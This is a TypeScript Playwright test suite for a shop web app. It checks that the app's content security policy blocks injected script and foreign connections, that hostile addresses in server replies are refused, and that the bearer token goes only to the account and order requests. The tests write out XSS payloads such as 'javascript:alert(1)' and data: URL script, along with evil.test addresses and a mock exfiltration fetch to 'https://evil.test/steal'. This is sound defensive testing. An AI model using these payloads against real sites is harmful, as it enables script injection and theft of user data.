// The built page's own defences: its policy stops injected script and foreign connections,
// addresses in the site's replies never lead anywhere but the site, and the sign-in token goes
// only with the requests that need it.
import { describe, expect, it } from "vitest";
import type { Page, Route } from "playwright-core";
import { mkdtempSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { openApp, SITE_ORIGIN, type OpenedApp, type SiteRequest } from "./harness";
import { appsClosedAfterAll, tapProductAdd } from "./apps";
import { walk } from "./walk";
// @ts-expect-error plain JavaScript module of the demo
import { createSite } from "../../demo/site/server.mjs";
// @ts-expect-error plain JavaScript module of the demo
import { loadDemoCatalog } from "../../demo/site/catalogData.mjs";

const opened = appsClosedAfterAll();

async function start(options: Parameters<typeof openApp>[0]): Promise<OpenedApp> {
  const app = await openApp(options);
  opened.push(app);
  return app;
}

const HOSTILE_ADDRESSES = [
  "javascript:alert(1)",
  "http://shop.test/local/vesko_mobile_api/catalog.php",
  "https://evil.test/x.jpg",
  "//evil.test/y.jpg",
  "https://shop.test.evil.test/z.jpg",
  "https://user:pass@evil.test/",
  "data:text/html,<script>alert(1)</script>",
];

/** Replaces every address in a reply by a hostile one, in turn. */
function poison(value: unknown, counter: { n: number }): unknown {
  if (typeof value === "string") {
    if (!/^https?:\/\//.test(value)) return value;
    counter.n += 1;
    return HOSTILE_ADDRESSES[counter.n % HOSTILE_ADDRESSES.length];
  }
  if (Array.isArray(value)) return value.map((item) => poison(item, counter));
  if (value && typeof value === "object") {
    return Object.fromEntries(Object.entries(value).map(([key, item]) => [key, poison(item, counter)]));
  }
  return value;
}

/** A demo site whose replies carry hostile addresses: endpoint paths, pictures, pages, downloads. */
function hostileSite(): (request: SiteRequest, route: Route) => Promise<boolean> {
  const site = createSite({ origin: SITE_ORIGIN, dataDir: mkdtempSync(path.join(tmpdir(), "vesko-hostile-")), faults: {}, env: {} });
  const counter = { n: 0 };
  return async (request, route) => {
    const reply = await site.handle({ method: request.method, pathname: request.url.pathname, query: request.url.searchParams, headers: request.headers, bodyText: request.body });
    let body = String(reply.body ?? "");
    try {
      body = JSON.stringify(poison(JSON.parse(body), counter));
    } catch {}
    await route.fulfill({ status: reply.status ?? 200, headers: { ...(reply.headers ?? {}), "access-control-allow-origin": "*" }, body });
    return true;
  };
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
const WATCH_VIOLATIONS = "window.__violations = []; document.addEventListener('securitypolicyviolation', (event) => window.__violations.push(event.effectiveDirective + ' ' + event.blockedURI));";

describe("the page's defences", () => {
  it("its policy blocks injected inline script, inline handlers and foreign connections", async () => {
    const app = await start({ host: WATCH_VIOLATIONS });
    const { page } = app;
    const outcome = await page.evaluate(async () => {
      const marks = window as unknown as Record<string, unknown>;
      const holder = document.createElement("div");
      holder.innerHTML = `<img src="img/none.png" onerror="window.__byHandler = 1">`;
      document.body.append(holder);
      const script = document.createElement("script");
      script.textContent = "window.__byScript = 1";
      document.body.append(script);
      const fetched = await fetch("https://evil.test/steal?x=1").then(
        () => "sent",
        (error: unknown) => String(error),
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
      return { byScript: marks.__byScript ?? null, byHandler: marks.__byHandler ?? null, fetched };
    });
    expect(outcome).toMatchObject({ byScript: null, byHandler: null });
    expect(outcome.fetched).not.toBe("sent");
    const seen = await violations(page);
    expect(seen).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src-elem /), expect.stringMatching(/^script-src-attr /), expect.stringMatching(/^connect-src https:\/\/evil\.test/)]));
    expect(app.foreignRequests).toEqual([]);
    expect(app.pageErrors).toEqual([]);
  });

  it("hostile addresses in the site's replies never become a request, a link or a navigation elsewhere", async () => {
    const app = await start({ host: WATCH_VIOLATIONS, siteHandler: hostileSite() });
    const { page } = app;
    // A customer wanders through the catalog, the sheets and the viewer.
    await walk(app, { seed: 4242, steps: 60, settleMs: 30 });
    await expect.poll(() => page.url()).toBe("https://app.test/vesko/index.html");
    const pictures = /\.(jpe?g|png|svg|webp|gif)(\?|$)/i;
    expect(app.foreignRequests.filter((address) => !pictures.test(address))).toEqual([]);
    expect(app.foreignRequests.filter((address) => address.startsWith("http:"))).toEqual([]);
    expect(app.siteRequests.every((request) => request.url.protocol === "https:")).toBe(true);
    // The endpoint paths the site named were all refused: every request went to the usual endpoints.
    expect(app.siteRequests.every((request) => request.url.pathname.startsWith("/local/vesko_mobile_api/"))).toBe(true);
    const links = await page.evaluate(() =>
      [...document.querySelectorAll("a[href], [src], [srcset]")]
        .map((element) => element.getAttribute("href") ?? element.getAttribute("src") ?? element.getAttribute("srcset") ?? "")
        .filter((address) => /^\s*(javascript|vbscript):/i.test(address) || /evil\.test/.test(address) && !/^(https:|data:)/.test(address)),
    );
    expect(links).toEqual([]);
    expect(await page.locator('a[href^="javascript:"], a[href^="data:"], a[href^="http:"], a[href*="evil.test"]').count()).toBe(0);
    expect(app.pageErrors).toEqual([]);
  });

  it("draws every screen and the package progress without a style attribute, under a policy that allows none", async () => {
    // A host that downloads: the manifest request is held, so the package stays in preparation.
    const host = `${WATCH_VIOLATIONS} window.VESKOAndroid = { getNetworkType: () => "wifi", downloadImagePackage: () => undefined, getImagePackagesState: () => "[]" };`;
    const app = await start({
      host,
      siteHandler: (request) => request.url.pathname.endsWith("/image_packages.php") && request.url.searchParams.get("action") === "manifest",
    });
    const { page } = app;
    for (const tab of ["catalog", "favorites", "profile"]) await page.locator(`.tab[data-tab="${tab}"]`).click();
    await page.locator("#headerCartButton").click();
    await page.locator(`.tab[data-tab="profile"]`).click();
    const row = page.locator('[data-package-row="section-footwear"]');
    await row.getByRole("button", { name: "Скачать" }).click({ timeout: 15_000 });
    const bar = row.getByRole("progressbar");
    await expect.poll(() => bar.getAttribute("aria-valuenow")).toBe("5");
    expect(await bar.getAttribute("aria-label")).toBe("5%");
    expect(await row.locator(".package-progress-label").textContent()).toBe("5%");
    const share = await bar.evaluate((element) => {
      const fill = element.querySelector(".package-progress-fill") as HTMLElement;
      return fill.getBoundingClientRect().width / element.getBoundingClientRect().width;
    });
    expect(share).toBeCloseTo(0.05, 2);
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content")) ?? "";
    const directives = new Map(policy.split(/;\s*/).map((part) => [part.split(" ")[0], part.split(" ").slice(1).join(" ")]));
    expect(directives.get("style-src")).toBe("'self'");
    expect(directives.get("img-src")).toBe("'self' data: blob: https://shop.test https://vesko.local");
    expect((await violations(page)).filter((violation) => violation.startsWith("style-src"))).toEqual([]);
    expect(app.pageErrors).toEqual([]);
  });

  it("sends the bearer token only with the order and the signed-in account requests", async () => {
    const app = await start({ host: "none" });
    const { page } = app;
    await page.locator('.tab[data-tab="profile"]').click();
    await page.locator("#accountLogin").fill("demo@vesko.test");
    await page.locator("#accountPassword").fill("vesko-demo-2026");
    await page.getByRole("button", { name: "Войти", exact: true }).click();
    await expect.poll(() => page.evaluate(() => localStorage.getItem("vesko-account-profile")), { timeout: 10_000 }).not.toBeNull();
    // The profile screen's own refresh asks the account endpoint with the token.
    await page.locator('.tab[data-tab="home"]').click();
    await page.locator('.tab[data-tab="profile"]').click();

    // Browse a little and order, so that every kind of request is sent while signed in.
    const product = (loadDemoCatalog().products as Array<{ id: number; available: boolean; variants: unknown[]; stockControlled: boolean; maxQuantity: number | null }>).find(
      (item) => !item.variants.length && item.available && (!item.stockControlled || (item.maxQuantity ?? 0) > 1),
    )!;
    await page.locator('.tab[data-tab="catalog"]').click();
    await tapProductAdd(page, product.id);
    await expect.poll(() => page.locator("#headerCartCount").textContent()).toBe("1");
    await page.locator("#headerCartButton").click();
    await page.getByRole("button", { name: "Оформить заказ" }).click();
    await page.waitForSelector("#checkoutForm");
    await page.fill("#checkoutName", "Демо Покупатель");
    await page.fill("#checkoutPhone", "9001234567");
    await page.fill("#checkoutEmail", "demo@vesko.test");
    await page.getByText("ТЦ «Тессара»").click();
    await page.locator("#checkoutConsent").check();
    await page.locator("#checkoutSubmit").click();
    await expect.poll(() => app.siteRequests.some((request) => request.method === "POST" && request.url.pathname.endsWith("/order.php")), { timeout: 10_000 }).toBe(true);

    const signed = app.siteRequests.filter((request) => request.headers.authorization);
    const allowed = (request: SiteRequest) =>
      request.url.pathname.endsWith("/account.php") || (request.method === "POST" && request.url.pathname.endsWith("/order.php"));
    expect(signed.filter((request) => !allowed(request)).map((request) => `${request.method} ${request.url.pathname}?${request.url.searchParams}`)).toEqual([]);
    const orderPost = app.siteRequests.find((request) => request.method === "POST" && request.url.pathname.endsWith("/order.php"));
    expect(orderPost?.headers.authorization).toMatch(/^Bearer [0-9a-f]{64}$/);
    // Until the site handed out the token no request carried one.
    const signIn = app.siteRequests.findIndex((request) => request.method === "POST" && request.url.pathname.endsWith("/account.php"));
    expect(signIn).toBeGreaterThanOrEqual(0);
    expect(app.siteRequests.slice(0, signIn + 1).filter((request) => request.headers.authorization)).toEqual([]);
    expect(app.pageErrors).toEqual([]);
  });
});
